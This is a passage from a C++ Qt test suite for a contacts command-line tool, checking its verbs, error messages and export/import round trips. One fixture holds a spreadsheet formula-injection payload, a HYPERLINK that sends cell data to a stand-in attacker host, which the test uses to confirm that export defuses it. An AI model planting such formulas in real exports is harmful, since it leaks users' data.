/*
 * Drives the built vellora-cli program as a separate process against a data file in a fresh
 * temporary folder, and checks its exit status, its stdout and its stderr for each verb. Each test
 * function starts from init(), which saves People as the data file, and ends with cleanup(), which
 * removes the folder. run() starts the program with --file pointing at that data file and the
 * given arguments, feeds it optional standard input and gathers its results in a Run. Some tests
 * start a QProcess of their own because they need a different working directory, stdout device or
 * data file path. Files are read and written as raw bytes through fileBytes() and writeBytes(),
 * and DataFile loads and saves the table directly to set up a case or inspect what the program
 * left behind.
 */
#include "controls.h"
#include "core/entry.h"
#include "storage/datafile.h"
#include "storage/versions.h"
#include "tests/privatemount.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

// vellora-cli as a person runs it: the built program, its exit status, what it prints on stdout and
// what it says on stderr.
namespace {

// What one run of the program leaves: the exit code, or -1 when the process never started or did
// not exit normally, with stdout and stderr decoded as UTF-8.
struct Run {
    int status = -1;
    QString out;
    QString err;
};

// The directory init() saves before every test. The details use CRLF line ends, as the stored file
// does. The second and fourth names differ only in case, which the show, search and restore rows
// depend on. Dates of birth appear month first, day first with dots, without a year, on the line
// under the label and on 29 February.
const std::vector<Entry> People = {
    {"Alvarez, Rosa", "\r\nAddress: 14 Harbor Lane\r\n\r\nCity: Portland\r\n\r\nHome Phone: (217) 555-0100\r\n\r\n"
                      "Date of Birth: 03/14/1961\r\n"},
    {"Jos\u00E9 Garc\u00EDa", "\r\nCity: K\u00F6ln\r\n\r\nCell Phone: 555-0199\r\n\r\nDate of Birth: 12/24\r\n"},
    {"Str\u00F6m, Nils", "\r\nDate of Birth:\r\n1990-01-02\r\n"},
    {"jos\u00E9 garc\u00EDa", "second one\r\nDate of Birth: 14.3.1961\r\n"},
    {"Leap, Day", "Date of Birth: 02/29/2000\r\n"},
};

// Texts another program or an old file may hold, which must come back from an export exactly, but
// for control characters (other than tab, CR and LF), which an import stores as spaces.
const std::vector<Entry> Tricky = {
    {"", ""},
    {"O'Neill; \"Pat\", Jr.", "line one\rbare CR\nbare LF\r\n\ttab, comma; semicolon \\ backslash"},
    {"  spaces around  ", "trailing space \r\n\r\n\r\n"},
    {QString("nul") + QChar(0) + "inside", QString("C1 \u0081\u008D\u008F\u0090\u009D and \u20AC\u2019\u00FF")},
    {"=1+2", "-starts like a formula\r\n+1 555 0100\r\n@home"},
    {"=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")", "'=1+2\r\n''-Anna-"},
    {"-Anna-", "'"},
    {"BEGIN:VCARD", "END:VCARD\r\nFN:not a property\r\n"},
    {"Ann Org", "\r\nAddress: 1 Main St\r\n\r\nCity: Springfield\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
                "Cell Phone: 555-0100\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\nOrganization: Acme\r\nTitle: "
                "Boss\r\nWeb Page: https://acme.example\r\nNote: first line\r\nsecond line\r\nOther Phone: "
                "555-0177\r\nFax: 555-0188\r\nE-mail: ann@acme.example\r\n"},
    {"Ren\u00E9e",
     "\r\nAddress: 5 Rue Saint-Denis\r\n\r\nCity: Montr\u00E9al\r\n\r\nState: QC\r\n\r\nZip: H2X 3K8\r\n\r\n"
     "Home Phone:\r\n\r\nCell Phone: 514-555-0161\r\n\r\nWork Phone:\r\n\r\nDate of Birth: 01/05/1958\r\n"},
};

} // namespace

// Every test function runs against its own temporary folder, so no run sees files that an earlier
// test left.
class TestCli : public QObject {
    Q_OBJECT

    QTemporaryDir* m_dir = nullptr;

    // The data file each run names with --file. It lies inside the temporary folder, which is also
    // each run's working directory.
    QString dataPath() const { return m_dir->filePath("Vellora.dat"); }
    // Reads a whole file. When the file cannot be opened it returns a marker instead of empty
    // bytes, so a missing file does not compare equal to an empty one.
    static QByteArray fileBytes(const QString& path) {
        QFile f(path);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<unreadable>");
    }
    // Replaces a file's content with exactly these bytes. QVERIFY and QCOMPARE return only from
    // this helper, so a failure here is recorded but the calling test carries on.
    static void writeBytes(const QString& path, const QByteArray& bytes) {
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        QCOMPARE(f.write(bytes), bytes.size());
    }

    // Runs the program on the test's data file, with --file placed before the verb's arguments,
    // and returns what it left. When the program cannot be started, the default Run with status -1
    // is returned.
    Run run(const QStringList& args, const QByteArray& input = {}) const {
        QProcess p;
        p.setWorkingDirectory(m_dir->path());
        // VELLORA_CLI is the path of the program under test.
        p.start(QStringLiteral(VELLORA_CLI), QStringList{"--file", dataPath()} + args);
        if (!p.waitForStarted())
            return {};
        // The input is written before the channel is closed, so the program reads it and then sees
        // end of input. An empty input still closes stdin, so a verb that reads it never waits.
        p.write(input);
        p.closeWriteChannel();
        // The wait is capped at 60 seconds. A program still running after that has no normal exit,
        // so its status reads as -1.
        p.waitForFinished(60000);
        return {p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1,
                QString::fromUtf8(p.readAllStandardOutput()), QString::fromUtf8(p.readAllStandardError())};
    }

private slots:
    // Each test function gets a new folder whose data file holds People. QVERIFY2 shows the save
    // error text when the save fails.
    void init() {
        m_dir = new QTemporaryDir;
        QVERIFY(m_dir->isValid());
        const Result<> saved = DataFile::save(dataPath(), DataTable(People));
        QVERIFY2(saved, qPrintable(saved.error()));
    }
    // Deleting the QTemporaryDir removes the folder and every file a test made in it.
    void cleanup() {
        delete m_dir;
        m_dir = nullptr;
    }

    // Rows for verbs(). The out column is compared exactly unless it is empty. The err column only
    // has to appear somewhere in stderr, and an empty err matches any stderr.
    void verbs_data() {
        QTest::addColumn<QStringList>("args");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("out"); // exactly, or "" to skip
        QTest::addColumn<QString>("err"); // contained
        QTest::newRow("list")
            << QStringList{"list"} << 0
            << "Alvarez, Rosa\nJos\u00E9 Garc\u00EDa\nStr\u00F6m, Nils\njos\u00E9 garc\u00EDa\nLeap, Day\n"
            << "";
        // With -n, each name follows its row number and a tab. The numbers count from 1 in table
        // order.
        QTest::newRow("list numbered")
            << QStringList{"list", "-n"} << 0
            << "1\tAlvarez, Rosa\n2\tJos\u00E9 Garc\u00EDa\n3\tStr\u00F6m, Nils\n4\tjos\u00E9 "
               "garc\u00EDa\n5\tLeap, Day\n"
            << "";
        // The name is given as two arguments in capitals. Both entries whose names differ only in
        // case come out, in table order, with a blank line between them, and CRLF in the details
        // is printed as LF.
        QTest::newRow("show by name, any case, every match")
            << QStringList{"show", "JOS\u00C9", "GARC\u00CDA"} << 0
            << "Jos\u00E9 Garc\u00EDa\n\nCity: K\u00F6ln\n\nCell Phone: 555-0199\n\nDate of Birth: 12/24\n\njos\u00E9 "
               "garc\u00EDa\nsecond one\nDate of Birth: 14.3.1961\n"
            << "";
        // The same two entries are found from unaccented words, so matching ignores both case and
        // accents.
        QTest::newRow("show without accents finds both") << QStringList{"show", "jose", "garcia"} << 0
                                                         << "Jos\u00E9 Garc\u00EDa\n\nCity: K\u00F6ln\n\nCell Phone: "
                                                            "555-0199\n\nDate of Birth: 12/24\n\njos\u00E9 "
                                                            "garc\u00EDa\nsecond one\nDate of Birth: 14.3.1961\n"
                                                         << "";
        // An exact name picks only its own entry, even though a name matching without case or
        // accents would pick two.
        QTest::newRow("show the exact name only") << QStringList{"show", "jos\u00E9 garc\u00EDa"} << 0
                                                  << "jos\u00E9 garc\u00EDa\nsecond one\nDate of Birth: 14.3.1961\n"
                                                  << "";
        QTest::newRow("show by row") << QStringList{"show", "#5"} << 0 << "Leap, Day\nDate of Birth: 02/29/2000\n"
                                     << "";
        QTest::newRow("show no such name") << QStringList{"show", "Nobody"} << 1 << ""
                                           << "no entry is named";
        // A bare number is taken as a name. The err text contains %1, which verbs() fills with the
        // data file path before the check, and the message points to the quoted '#3' form.
        QTest::newRow("show a bare row number") << QStringList{"show", "3"} << 1 << ""
                                                << "no entry is named \u201C3\u201D in %1; for row 3, use: "
                                                   "vellora-cli show '#3'";
        // What the shell leaves of an unquoted show #3.
        QTest::newRow("show with # eaten by the shell") << QStringList{"show"} << 2 << ""
                                                        << "quoted: in a shell, # starts a comment";
        // Row 6 is one past the five entries in People, so the message gives the range of rows
        // that does exist.
        QTest::newRow("show no such row") << QStringList{"show", "#6"} << 1 << ""
                                          << "rows 1 to 5";
        QTest::newRow("show without a name") << QStringList{"show"} << 2 << ""
                                             << "show: a name or '#ROW' is needed";
        // Search prints the row number, a tab and the name, and then each matching details line
        // after a tab. "koln" finds "Köln" with the accent ignored.
        QTest::newRow("search ignores accents and case")
            << QStringList{"search", "koln"} << 0 << "2\tJos\u00E9 Garc\u00EDa\n\tCity: K\u00F6ln\n"
            << "";
        // A match in the name alone prints just the name line, without any details lines.
        QTest::newRow("search names and lines") << QStringList{"search", "strom"} << 0 << "3\tStr\u00F6m, Nils\n"
                                                << "";
        QTest::newRow("search digits") << QStringList{"search", "0199"} << 0
                                       << "2\tJos\u00E9 Garc\u00EDa\n\tCell Phone: 555-0199\n"
                                       << "";
        // The digits 5550100 match "(217) 555-0100" once the spaces, brackets and dash are left
        // out.
        QTest::newRow("search a phone number by its digits")
            << QStringList{"search", "5550100"} << 0 << "1\tAlvarez, Rosa\n\tHome Phone: (217) 555-0100\n"
            << "";
        // Nothing found gives status 1 and no output on either stream.
        QTest::newRow("search finds nothing") << QStringList{"search", "xyzzy"} << 1 << ""
                                              << "";
        // From 2026-12-20, 12/24 is 4 days ahead and 01/02 is 11 + 2 = 13 days ahead in the next
        // year, where 1990 gives "turns 37". The 12/24 date has no year, so its line has no age.
        // Alvarez's 03/14 falls outside the 20 days.
        QTest::newRow("birthdays ahead, soonest first")
            << QStringList{"birthdays", "--today", "2026-12-20", "--days", "20"} << 0
            << "12/24  in 4 days    Jos\u00E9 Garc\u00EDa\n01/02  in 13 days   Str\u00F6m, Nils, turns 37\n"
            << "";
        // 2027 is no leap year, so the 29 February birthday is shown on 02/28 as "today", with an
        // age of 2027 - 2000 = 27. A --days value of 0 still includes today.
        QTest::newRow("birthdays today, 29 February on the 28th")
            << QStringList{"birthdays", "--today", "2027-02-28", "--days", "0"} << 0
            << "02/28  today        Leap, Day, turns 27\n"
            << "";
        QTest::newRow("birthdays none") << QStringList{"birthdays", "--today", "2026-06-01", "--days", "5"} << 1 << ""
                                        << "";
        // "14.3.1961" is read day first because of its dots, so it lands on the same day as
        // "03/14/1961". Both are 4 days after 03-10 and turn 2026 - 1961 = 65. They are listed in
        // table order.
        QTest::newRow("birthdays day first with dots")
            << QStringList{"birthdays", "--today", "2026-03-10", "--days", "5"} << 0
            << "03/14  in 4 days    Alvarez, Rosa, turns 65\n03/14  in 4 days    jos\u00E9 garc\u00EDa, turns 65\n"
            << "";
        QTest::newRow("birthdays bad days") << QStringList{"birthdays", "--days", "x"} << 2 << ""
                                            << "--days";
        QTest::newRow("unknown verb") << QStringList{"frobnicate"} << 2 << ""
                                      << "\u201Cfrobnicate\u201D is not a verb; see 'vellora-cli --help'";
        // A mistyped verb gets a suggestion of the nearest verb, and a verb's first letters get
        // the verb they begin.
        QTest::newRow("a slip of a verb") << QStringList{"serach", "koln"} << 2 << ""
                                          << "\u201Cserach\u201D is not a verb; did you mean search?";
        QTest::newRow("the start of a verb") << QStringList{"hist"} << 2 << ""
                                             << "did you mean history?";
        QTest::newRow("unknown option") << QStringList{"list", "--frob"} << 2 << ""
                                        << "list: unknown option --frob; see 'vellora-cli list --help'";
        QTest::newRow("a slip of an option")
            << QStringList{"birthdays", "--verbos"} << 2 << ""
            << "birthdays: unknown option --verbos; did you mean --verbose? see 'vellora-cli birthdays --help'";
        // Options given before the verb are checked as well, and a near miss of --file is
        // suggested.
        QTest::newRow("a slip of a program option") << QStringList{"--fiel", "x", "list"} << 2 << ""
                                                    << "unknown option --fiel; did you mean --file?";
        QTest::newRow("verb help") << QStringList{"search", "--help"} << 0 << ""
                                   << "";
    }
    // Runs one verbs_data row and checks the status, the exact stdout when one is given, and that
    // the err text appears in stderr.
    void verbs() {
        QFETCH(QStringList, args);
        QFETCH(int, status);
        QFETCH(QString, out);
        QFETCH(QString, err);
        const Run r = run(args);
        // On failure the message shows the actual status together with stderr, which usually tells
        // why it differs.
        QVERIFY2(r.status == status, qPrintable(QStringLiteral("status %1, stderr: %2").arg(r.status).arg(r.err)));
        if (!out.isEmpty())
            QCOMPARE(r.out, out);
        // A %1 in the expected text stands for the data file path, which is known only at run
        // time.
        QVERIFY2(r.err.contains(err.contains("%1") ? err.arg(dataPath()) : err), qPrintable(r.err));
        // One message, one line, with the program's name.
        for (const QStringView line : QStringView(r.err).split(u'\n', Qt::SkipEmptyParts))
            QVERIFY2(line.startsWith(u"vellora-cli: "), qPrintable(r.err));
    }

    // list --sort: the rows named as in the table (as show '#ROW' takes them), the file as it was.
    void listSorted_data() {
        // Rows for listSorted(), run against a six-entry table that the test function saves in
        // place of People.
        QTest::addColumn<QStringList>("args");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("out");
        QTest::addColumn<QString>("err"); // contained
        // By surname, the single-word "Cher" sorts by that word. "lopez" and "LOPEZ" are equal
        // apart from case and keep table order, rows 2 then 5. "Łukasz" sorts as "lukasz", after
        // "lopez" and before "Lum".
        QTest::newRow("by surname") << QStringList{"list", "--sort", "surname"} << 0
                                    << "Zoe Adams\nCher\nanna lopez\nANNA LOPEZ\nAnna \u0141ukasz\nLydia Lum\n"
                                    << "";
        // With -n the numbers are the entries' table rows, not their places in the sorted list,
        // which matches what show '#ROW' takes.
        QTest::newRow("by surname, numbered by row")
            << QStringList{"list", "-n", "--sort", "surname"} << 0
            << "3\tZoe Adams\n4\tCher\n2\tanna lopez\n5\tANNA LOPEZ\n1\tAnna \u0141ukasz\n6\tLydia Lum\n"
            << "";
        // By whole name, "anna lopez" comes before "Anna Łukasz" because o sorts before u once Ł
        // is read as L. The option is also accepted in the --sort=name form.
        QTest::newRow("by name, numbered by row")
            << QStringList{"list", "--sort=name", "-n"} << 0
            << "2\tanna lopez\n5\tANNA LOPEZ\n1\tAnna \u0141ukasz\n4\tCher\n6\tLydia Lum\n3\tZoe Adams\n"
            << "";
        QTest::newRow("in table order") << QStringList{"list", "--sort", "table", "-n"} << 0
                                        << "1\tAnna \u0141ukasz\n2\tanna lopez\n3\tZoe Adams\n4\tCher\n5\tANNA "
                                           "LOPEZ\n6\tLydia Lum\n"
                                        << "";
        // The err is compared as a substring, but this one includes the prefix and the trailing
        // newline, so it checks the whole line.
        QTest::newRow("an order list does not know")
            << QStringList{"list", "--sort", "family"} << 2 << ""
            << "vellora-cli: list: --sort takes table, name or surname; see 'vellora-cli list --help'\n";
        QTest::newRow("no order") << QStringList{"list", "--sort"} << 2 << ""
                                  << "--sort";
    }
    // Saves its own six entries over People, runs list and checks stdout exactly. Here an empty
    // err requires an empty stderr. The data file must keep the same bytes afterwards, so sorting
    // never writes the file.
    void listSorted() {
        QFETCH(QStringList, args);
        QFETCH(int, status);
        QFETCH(QString, out);
        QFETCH(QString, err);
        // The details are just each entry's table row as text, so a mixed-up order would be easy
        // to spot.
        const Result<> saved = DataFile::save(dataPath(), DataTable({{"Anna \u0141ukasz", "1"},
                                                                     {"anna lopez", "2"},
                                                                     {"Zoe Adams", "3"},
                                                                     {"Cher", "4"},
                                                                     {"ANNA LOPEZ", "5"},
                                                                     {"Lydia Lum", "6"}}));
        QVERIFY2(saved, qPrintable(saved.error()));
        const QByteArray before = fileBytes(dataPath());
        const Run r = run(args);
        QVERIFY2(r.status == status, qPrintable(QStringLiteral("status %1, stderr: %2").arg(r.status).arg(r.err)));
        QCOMPARE(r.out, out);
        QVERIFY2(err.isEmpty() ? r.err.isEmpty() : r.err.contains(err), qPrintable(r.err));
        QCOMPARE(fileBytes(dataPath()), before);
    }

    // A verb's help shows its usage and options, and no "Arguments:" heading with nothing under it.
    void verbHelp_data() {
        // One row for each verb, named by the verb.
        QTest::addColumn<QString>("verb");
        for (const char* verb :
             {"list", "show", "search", "birthdays", "check", "export", "import", "history", "diff", "restore"})
            QTest::newRow(verb) << verb;
    }
    // A verb's help goes to stdout with status 0. It must show the usage line and the --file
    // option, have no empty "Arguments:" heading and end with a full stop and a newline.
    void verbHelp() {
        QFETCH(QString, verb);
        const Run r = run({verb, "--help"});
        QCOMPARE(r.status, 0);
        QVERIFY2(r.out.contains("[options] " + verb) && r.out.contains("--file <PATH>"), qPrintable(r.out));
        QVERIFY2(!r.out.contains("Arguments:"), qPrintable(r.out));
        QVERIFY(r.out.endsWith(".\n"));
    }

    // The details as the window program's template leaves them, with the value after the label or
    // typed on the empty line under it; a labelled line under an empty label is no date.
    void birthdaysReadTheDateOfBirthLine_data() {
        // Each row holds one entry named Ann whose details are the given text. The out column is
        // what birthdays prints exactly, and an empty out means nothing is due and status 1.
        QTest::addColumn<QString>("details");
        QTest::addColumn<QString>("out"); // from 2026-03-10, 366 days ahead
        QTest::addColumn<QString>("err"); // with --verbose
        // The template's lines up to the Date of Birth label, with the form's empty lines between
        // fields.
        const QString before = "\r\nAddress: 1 Rue Haute\r\n\r\nCity: Lyon\r\n\r\nState:\r\n\r\nZip: 69001\r\n\r\n"
                               "Home Phone:\r\n\r\nCell Phone: 06 12 34 56 78\r\n\r\nWork Phone:\r\n\r\n";
        // The line under an empty label holds another label, so it is no date and nothing is
        // printed.
        QTest::newRow("empty, then the imported country") << before + "Date of Birth:\r\nCountry: France\r\n"
                                                          << ""
                                                          << "";
        QTest::newRow("empty, then a line of one's own label") << before + "Date of Birth:\r\nSpouse: Marc\r\n"
                                                               << ""
                                                               << "";
        // An empty line ends the search for a value, so a date on a later Note line is not taken.
        QTest::newRow("empty, then an empty line and a note") << before + "Date of Birth:\r\n\r\nNote: 14.03.1961\r\n"
                                                              << ""
                                                              << "";
        // A value typed on the line under an empty label is taken as the date.
        QTest::newRow("typed under the label") << before + "Date of Birth:\r\n14.03.1961\r\n"
                                               << "03/14  in 4 days    Ann, turns 65\n"
                                               << "";
        QTest::newRow("after the label, day first") << before + "Date of Birth: 14.03.1961\r\n"
                                                    << "03/14  in 4 days    Ann, turns 65\n"
                                                    << "";
        // From 2026-03-10, 03/04 has passed, so it falls in 2027: 365 - 6 = 359 days ahead, and
        // 2027 - 1961 gives "turns 66". The 366 days of the run include it.
        QTest::newRow("single digits with dots") << before + "Date of Birth: 4.3.1961\r\n"
                                                 << "03/04  in 359 days  Ann, turns 66\n"
                                                 << "";
        // A date with dots but no year gives the day and month and prints no age.
        QTest::newRow("dots without a year") << before + "Date of Birth: 14.03.\r\n"
                                             << "03/14  in 4 days    Ann\n"
                                             << "";
        QTest::newRow("month first with slashes") << before + "Date of Birth: 03/14/1961\r\n"
                                                  << "03/14  in 4 days    Ann, turns 65\n"
                                                  << "";
        // With --verbose, a date that cannot be read is reported on stderr with the row and name.
        // 31.02 is no real day.
        QTest::newRow("no such day with dots")
            << before + "Date of Birth: 31.02.1990\r\n"
            << ""
            << "row 1 (\u201CAnn\u201D): cannot read the date of birth \u201C31.02.1990\u201D";
        // "14/03/1961" is read month first because of its slashes, and 14 is no month. The program
        // does not guess day first.
        QTest::newRow("day first with slashes is no guess")
            << before + "Date of Birth: 14/03/1961\r\n"
            << ""
            << "row 1 (\u201CAnn\u201D): cannot read the date of birth \u201C14/03/1961\u201D";
    }
    // Saves the single entry, asks for 366 days from 2026-03-10 with --verbose and checks stdout
    // exactly. The status is 1 exactly when nothing was printed. Stderr must be empty, or exactly
    // one prefixed line naming the data file.
    void birthdaysReadTheDateOfBirthLine() {
        QFETCH(QString, details);
        QFETCH(QString, out);
        QFETCH(QString, err);
        // The saved table holds only Ann, which is why the messages name row 1.
        QVERIFY(DataFile::save(dataPath(), DataTable(std::vector<Entry>{{"Ann", details}})));
        const Run r = run({"birthdays", "--today", "2026-03-10", "--days", "366", "--verbose"});
        QCOMPARE(r.out, out);
        QCOMPARE(r.status, out.isEmpty() ? 1 : 0);
        if (err.isEmpty())
            QCOMPARE(r.err, QString());
        else
            QCOMPARE(r.err, QStringLiteral("vellora-cli: %1: %2\n").arg(dataPath(), err));
    }

    // A file of contacts given where the data file goes is named for what it is, with the verb that
    // reads it; a data file, even a damaged one, never is.
    void aContactFileIsNoDataFile_data() {
        // Rows for aContactFileIsNoDataFile(). The bytes are written to a file of the given name
        // in the folder, and the program gets that name as --file.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("name"); // as the user named it
        QTest::addColumn<QStringList>("args");
        QTest::addColumn<QString>("said"); // after the path, or "" for a damaged data file
        // Reads a fixture from the tests' fixtures folder. It gives empty bytes when the fixture
        // is missing, and the test function then fails on its non-empty check.
        const auto fixture = [](const char* name) {
            QFile f(QFINDTESTDATA(QStringLiteral("fixtures/") + QLatin1StringView(name)));
            return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
        };
        // The %1 here is filled with the file's full path, so the advice names the import command
        // for the very file given.
        const QString advice = QStringLiteral(", not a data file of My Vellora; to add its contacts to the "
                                              "directory, use 'vellora-cli import %1'");
        QTest::newRow("a phone's cards") << fixture("phone-export.vcf") << "contacts.vcf" << QStringList{"list"}
                                         << " is a vCard file" + advice;
        // The name "backup" tells nothing, so the vCard is recognised from its content, after a
        // byte order mark and blank lines.
        QTest::newRow("cards after a byte order mark and blank lines, with no telling name")
            << fixture("bom-blank-lines.vcf") << "backup" << QStringList{"show", "Maja Lind"}
            << " is a vCard file" + advice;
        QTest::newRow("a spreadsheet's CSV") << fixture("google-contacts.txt") << "google.txt"
                                             << QStringList{"search", "anna"} << " is a CSV file" + advice;
        QTest::newRow("semicolons in Windows-1252") << fixture("outlook-semicolons.txt") << "outlook.txt"
                                                    << QStringList{"birthdays"} << " is a CSV file" + advice;
        QTest::newRow("check says so too")
            << fixture("phone-export.vcf") << "contacts.vcf" << QStringList{"check"} << " is a vCard file" + advice;
        // These bytes are the same ones the missingOrDamaged test writes as a damaged data file.
        // Despite the .csv name, the program must report it as damaged and say nothing about
        // import.
        QTest::newRow("a damaged data file named .csv")
            << QByteArray("-09/22/00-") + QByteArray::fromHex("0700") << "backup.csv" << QStringList{"list"} << "";
    }
    // Starts the program itself so that --file is the bare name relative to the working directory.
    // The expected message names the full path anyway. Every case ends with status 2 and no
    // stdout, and the file must keep its bytes.
    void aContactFileIsNoDataFile() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, name);
        QFETCH(QStringList, args);
        QFETCH(QString, said);
        QVERIFY(!bytes.isEmpty());
        const QString path = m_dir->filePath(name);
        writeBytes(path, bytes);
        QProcess p;
        p.setWorkingDirectory(m_dir->path());
        p.start(QStringLiteral(VELLORA_CLI), QStringList{"--file", name} + args);
        // Unlike run(), this waits for the program without checking first that it started. A
        // program that never ran fails here.
        QVERIFY(p.waitForFinished(60000));
        const QString err = QString::fromUtf8(p.readAllStandardError());
        QCOMPARE(p.readAllStandardOutput(), QByteArray());
        QCOMPARE(p.exitCode(), 2);
        if (said.isEmpty())
            QVERIFY2(err.contains("damaged") && !err.contains("import"), qPrintable(err));
        else
            QCOMPARE(err, "vellora-cli: " + path + said.arg(path) + "\n");
        QCOMPARE(fileBytes(path), bytes);
    }

    // A missing data file gives status 2 with "Cannot open", and list does not create the file. A
    // damaged one makes list fail with status 2, while check reports the damage on stdout with
    // status 1. Neither verb changes the damaged bytes.
    void missingOrDamagedFileIsAFileError() {
        QVERIFY(QFile::remove(dataPath()));
        Run r = run({"list"});
        QCOMPARE(r.status, 2);
        QVERIFY2(r.err.contains("Cannot open " + dataPath()), qPrintable(r.err));
        QVERIFY(!QFile::exists(dataPath()));

        // The bytes count as damaged only because list and check are expected to report them so.
        const QByteArray damaged = QByteArray("-09/22/00-") + QByteArray::fromHex("0700");
        QFile f(dataPath());
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(damaged);
        f.close();
        r = run({"list"});
        QCOMPARE(r.status, 2);
        QVERIFY2(r.err.contains("damaged"), qPrintable(r.err));
        r = run({"check"});
        QCOMPARE(r.status, 1);
        QVERIFY2(r.out.contains("damaged") && r.out.contains(dataPath()), qPrintable(r.out));
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), damaged);
    }

    // A named pipe would hold a reader up until some other program wrote into it, and a folder is no
    // data file: every verb that reads the file refuses both at once, saying what the path is.
    void notARegularFileIsRefusedAtOnce_data() {
        // One row for each verb that reads the data file, named by the verb. The two export rows
        // share one name, "export".
        QTest::addColumn<QStringList>("args");
        for (const QStringList& args :
             {QStringList{"list"}, QStringList{"show", "Ann"}, QStringList{"search", "a"}, QStringList{"birthdays"},
              QStringList{"check"}, QStringList{"export"}, QStringList{"export", "--format", "csv"}})
            QTest::newRow(qPrintable(args.first())) << args;
    }
    // The data file is replaced first by a named pipe, then by a folder of the same name, and last
    // the program is pointed at /dev/zero. Each case must end with status 2 and a message naming
    // what the path is. A program that opened the pipe for reading would wait until run() gives
    // up, which reads as status -1.
    void notARegularFileIsRefusedAtOnce() {
        QFETCH(QStringList, args);
        QVERIFY(QFile::remove(dataPath()));
        QVERIFY(::mkfifo(QFile::encodeName(dataPath()).constData(), 0600) == 0);
        Run r = run(args);
        QCOMPARE(r.status, 2);
        QVERIFY2(r.err.contains("Cannot open " + dataPath()) && r.err.contains("named pipe"), qPrintable(r.err));
        QVERIFY(QFile::remove(dataPath()));
        // QFile::remove deleted the pipe, so the folder can take its name.
        QVERIFY(QDir(m_dir->path()).mkdir("Vellora.dat"));
        r = run(args);
        QCOMPARE(r.status, 2);
        QVERIFY2(r.err.contains("It is a directory"), qPrintable(r.err));
        QVERIFY2(r.out.isEmpty(), qPrintable(r.out));
        // A device reads as endless zeros, which would pass for an empty directory.
        QProcess p;
        // No working directory is set, because the path is absolute.
        p.start(QStringLiteral(VELLORA_CLI), QStringList{"--file", "/dev/zero"} + args);
        QVERIFY(p.waitForFinished(60000));
        QCOMPARE(p.exitCode(), 2);
        QVERIFY(p.readAllStandardError().contains("It is a character device"));
    }

    // One row for each export format, with the CSV format also using a semicolon delimiter.
    void exportThenImportGivesEveryEntryBack_data() {
        QTest::addColumn<QStringList>("exportArgs");
        QTest::newRow("vCard 3.0") << QStringList{"export"};
        QTest::newRow("vCard 4.0") << QStringList{"export", "--format", "vcard4"};
        QTest::newRow("CSV") << QStringList{"export", "--format", "csv"};
        QTest::newRow("CSV with semicolons") << QStringList{"export", "--format", "csv", "--delimiter", ";"};
    }
    // Exports People and Tricky into a file, imports that file into a new data file, and compares
    // every entry with the original after control characters are made spaces. It then checks that
    // the export holds no control characters and no raw formula, and checks the import's summary.
    void exportThenImportGivesEveryEntryBack() {
        QFETCH(QStringList, exportArgs);
        std::vector<Entry> all = People;
        all.insert(all.end(), Tricky.begin(), Tricky.end());
        QVERIFY(DataFile::save(dataPath(), DataTable(all)));
        const QString file = m_dir->filePath("out");
        // The -o option writes the export to the file, so stdout stays free for other text.
        Run r = run(exportArgs + QStringList{"-o", file});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        // The blank entry (no name, no details) stays out, and is counted.
        QCOMPARE(r.err, QStringLiteral("vellora-cli: %1: 1 blank entry left out: no name, and no details but the "
                                       "empty template\n")
                            .arg(dataPath()));
        // Entry{} equals the {"", ""} row of Tricky. The 5 + 10 entries thus become 14, the number
        // the import must add.
        all.erase(std::remove(all.begin(), all.end(), Entry{}), all.end());
        QCOMPARE(all.size(), People.size() + Tricky.size() - 1);

        const QString fresh = m_dir->filePath("fresh.dat");
        QProcess p;
        // The import writes into a path that does not exist yet, which leaves People out of the
        // comparison.
        p.start(QStringLiteral(VELLORA_CLI), {"--file", fresh, "import", file});
        QVERIFY(p.waitForFinished(60000));
        QVERIFY2(p.exitCode() == 0, p.readAllStandardError().constData());
        const Result<DataTable> back = DataFile::load(fresh);
        QVERIFY(back);
        QCOMPARE(back->count(), qint32(all.size()));
        for (std::size_t i = 0; i < all.size(); ++i) {
            // Entries come back in export order, so index i of the loaded table matches index i of
            // the list.
            QCOMPARE((*back)[qint32(i)].Name, withControlsAsSpaces(all[i].Name));
            QCOMPARE((*back)[qint32(i)].Display, withControlsAsSpaces(all[i].Display));
        }
        // What a spreadsheet or a terminal would act upon is never written raw (a card carries such
        // texts as base64).
        const QString written = QString::fromUtf8(fileBytes(file));
        // The written text must be unchanged when its control characters are replaced, so it holds
        // none. CR, LF and tab are kept by that replacement, as the Tricky comment says.
        QCOMPARE(withControlsAsSpaces(written), written);
        // Nor is a formula that a spreadsheet would run.
        if (exportArgs.contains("csv"))
            QVERIFY2(written.contains("\n\"'=HYPERLINK(") && !written.contains("\n\"=HYPERLINK("), qPrintable(written));
        // All 14 are added and none are skipped, because the fresh data file holds nothing yet.
        QCOMPARE(QString::fromUtf8(p.readAllStandardOutput()),
                 QStringLiteral("%1: %2 added, 0 skipped (already present), 0 refused\n").arg(file).arg(all.size()));
    }

    // What a fresh directory or a new entry saved untouched leaves holds nothing to export; an entry
    // without a name but with something typed is someone's all the same.
    void exportLeavesBlankEntriesOut_data() {
        // Rows for exportLeavesBlankEntriesOut(), one for vCard and one for CSV. A row with more
        // than one argument is the CSV one.
        QTest::addColumn<QStringList>("args");
        QTest::newRow("vCard") << QStringList{"export"};
        QTest::newRow("CSV") << QStringList{"export", "--format", "csv"};
    }
    // Of the five entries, two are blank: empty name and details, and an empty name with the
    // untouched template. An empty name with a phone typed into the template and a name of one
    // space both count as someone's. Exporting to stdout and importing back into a new data file
    // must give exactly rows 1, 3 and 4.
    void exportLeavesBlankEntriesOut() {
        QFETCH(QStringList, args);
